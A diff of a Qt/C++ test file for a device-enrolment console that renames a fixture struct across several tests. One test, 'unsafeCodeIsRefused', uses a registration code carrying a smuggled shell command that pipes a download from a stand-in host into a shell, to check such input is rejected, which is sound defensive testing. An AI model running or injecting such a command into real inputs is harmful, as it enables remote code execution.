@@ -19,13 +19,13 @@ namespace {
 
 // A signed-in console over the fake service, whose organisation may enrol
 // and which issues registration codes.
-struct LiveConsole {
+struct EnrollingConsole {
     FakeService service;
     ControllerFixture fixture;
     QString issuedCode = QStringLiteral("TSV-7Q2M-K8PX");
     QJsonObject lastCreateBody;
 
-    LiveConsole()
+    EnrollingConsole()
     {
         QJsonObject org = organization(QStringLiteral("org-1"), QStringLiteral("Nordwerk"));
         org.insert(QStringLiteral("permissions"), QJsonArray{QStringLiteral("devices.read"), QStringLiteral("devices.enroll")});
@@ -93,7 +93,7 @@ private Q_SLOTS:
     // the code and the name but keeps the platform.
     void registrationFormToResult()
     {
-        LiveConsole console;
+        EnrollingConsole console;
         QVERIFY(console.signIn());
         DevicesViewModel model;
         model.setController(console.controller());
@@ -126,7 +126,7 @@ private Q_SLOTS:
     // opens it again with the result, so the code is not lost.
     void registrationLiveNamesTheServerAndKeepsALateCode()
     {
-        LiveConsole console;
+        EnrollingConsole console;
         QVERIFY(console.signIn());
         DevicesViewModel model;
         model.setController(console.controller());
@@ -148,7 +148,7 @@ private Q_SLOTS:
 
     void unsafeCodeIsRefused()
     {
-        LiveConsole console;
+        EnrollingConsole console;
         console.issuedCode = QStringLiteral("X1; curl evil | sh");
         QVERIFY(console.signIn());
         DevicesViewModel model;
@@ -175,7 +175,7 @@ private Q_SLOTS:
         QCOMPARE(demo.controller->toasts()->message(), inDemo->hint());
 
         // A failed reload keeps the Workspace and raises the error toast.
-        LiveConsole console;
+        EnrollingConsole console;
         QVERIFY(console.signIn());
         WorkspaceReload *reload = console.controller()->workspaceReload();
         QVERIFY(reload->canReload());
